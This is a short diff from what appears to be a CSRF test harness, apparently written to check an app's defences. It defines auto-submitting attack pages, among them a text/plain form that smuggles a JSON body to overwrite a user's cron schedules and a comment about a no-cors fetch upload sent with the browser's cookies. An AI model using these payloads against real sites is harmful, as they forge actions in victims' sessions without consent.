@@ -72,7 +72,7 @@ const attackPages = {
     <script>document.getElementById('f').submit()</script>`,
   // 3. Replace the schedules with a text/plain form.
   '/crons-form': `<form id=f method=POST enctype="text/plain" action="${base}/api/user/crons">
-    <input name='{"crons":[{"hours":3,"minute":33,"type":3}],"pad":"' value='"}'></form>
+    <input name='[{"hours":3,"minute":33,"type":3},{"pad":"' value='"}]'></form>
     <script>document.getElementById('f').submit()</script>`,
   // 4. Upload with fetch, no-cors, with the browser's cookies.
   '/fetch-upload': `<script>
